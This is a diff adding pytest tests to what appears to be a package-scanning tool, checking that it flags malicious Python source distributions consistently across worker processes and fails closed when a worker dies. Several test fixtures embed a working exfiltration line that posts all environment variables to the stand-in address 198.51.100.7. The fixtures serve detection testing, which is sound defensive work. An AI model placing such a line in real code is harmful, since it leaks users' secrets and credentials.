@@ -356,3 +356,88 @@ def test_library_behaviour_split_over_two_modules_is_read():
               "    urllib.request.urlopen('http://198.51.100.7/c', data.encode())\n")
     found = [(b.rule, b.severity, b.context, b.path) for b in model.behaviours()]
     assert found == [("py_exfiltration", "critical", "library", "pkg-1.0/pkg/collect.py")]
+
+
+def _sdist(folder, name, init):
+    import tarfile as tf
+    # Enough honest code that the package's model goes to a worker process.
+    padding = "".join(f"def helper_{i}(x):\n    return x + {i}\n\n" for i in range(2500))
+    files = {f"{name}-1.0/setup.py": "from setuptools import setup\nsetup(name='%s')\n" % name,
+             f"{name}-1.0/{name}/__init__.py": init,
+             f"{name}-1.0/{name}/helpers.py": padding}
+    path = folder / f"{name}-1.0.tar.gz"
+    with tf.open(path, "w:gz") as out:
+        for member, text in files.items():
+            data = text.encode()
+            info = tf.TarInfo(member)
+            info.size = len(data)
+            out.addfile(info, io.BytesIO(data))
+    return path
+
+
+def test_models_read_in_worker_processes_give_the_same_report(tmp_path):
+    # The first package is modelled in the scan's process, the others in workers; the report
+    # is the same, in the same order, as with one job.
+    bad = ("import os, urllib.request\nurllib.request.urlopen('http://198.51.100.7/x', "
+           "str(dict(os.environ)).encode())\n")
+    archives = [_sdist(tmp_path, name, init) for name, init in
+                [("alpha", ""), ("bravo", bad), ("charlie", "from .helpers import helper_1\n"),
+                 ("delta", bad)]]
+    reports = []
+    for jobs in ("1", "2"):
+        result = subprocess.run([sys.executable, "-m", "korlo", "scan", "--json", "--jobs", jobs,
+                                 *map(str, archives)], capture_output=True, text=True,
+                                timeout=300)
+        assert result.returncode == 1 and result.stderr == ""
+        reports.append(json.loads(result.stdout)["files"])
+    assert reports[0] == reports[1]
+    failing = [f["path"][len(str(tmp_path)) + 1:] for f in reports[1]
+               for g in f["findings"] if g["rule"] == "py_exfiltration"]
+    assert failing == ["bravo-1.0.tar.gz!bravo-1.0/bravo/__init__.py",
+                       "delta-1.0.tar.gz!delta-1.0/delta/__init__.py"]
+
+
+def test_a_model_lost_in_its_worker_fails_closed(tmp_path, monkeypatch):
+    # A worker that dies (killed, out of memory) leaves its package unread: a failing finding
+    # there, and the other packages are judged as usual.
+    from concurrent.futures import Future
+    from korlo import cli
+    from korlo.scan import packages
+
+    def lost(self, model, name_check):
+        future = Future()
+        future.set_exception(RuntimeError("worker died"))
+        return future
+
+    monkeypatch.setattr(packages._Workers, "submit", lost)
+    archives = [_sdist(tmp_path, name, "") for name in ("alpha", "bravo")]
+    out = io.StringIO()
+    monkeypatch.setattr("sys.stdout", out)
+    status = cli.main(["scan", "--json", "--jobs", "2", *map(str, archives)])
+    failing = {(f["path"][len(str(tmp_path)) + 1:], g["rule"])
+               for f in json.loads(out.getvalue())["files"]
+               for g in f["findings"] if g["effect"] == "fail"}
+    assert status == 1
+    assert failing == {("bravo-1.0.tar.gz!bravo-1.0/setup.py", "py_model_bound")}
+
+
+def test_no_worker_process_to_be_had_means_the_scan_reads_the_models_itself(tmp_path,
+                                                                              monkeypatch):
+    from korlo import cli
+
+    def refused(*args, **kwargs):
+        raise OSError(24, "Too many open files")
+
+    monkeypatch.setattr("multiprocessing.get_context", refused)
+    bad = ("import os, urllib.request\nurllib.request.urlopen('http://198.51.100.7/x', "
+           "str(dict(os.environ)).encode())\n")
+    archives = [_sdist(tmp_path, "alpha", ""), _sdist(tmp_path, "bravo", bad)]
+    out = io.StringIO()
+    monkeypatch.setattr("sys.stdout", out)
+    status = cli.main(["scan", "--json", "--jobs", "2", *map(str, archives)])
+    failing = {(f["path"][len(str(tmp_path)) + 1:], g["rule"])
+               for f in json.loads(out.getvalue())["files"]
+               for g in f["findings"] if g["effect"] == "fail"}
+    assert status == 1
+    assert ("bravo-1.0.tar.gz!bravo-1.0/bravo/__init__.py", "py_exfiltration") in failing
+    assert not any(rule == "py_model_bound" for _, rule in failing)
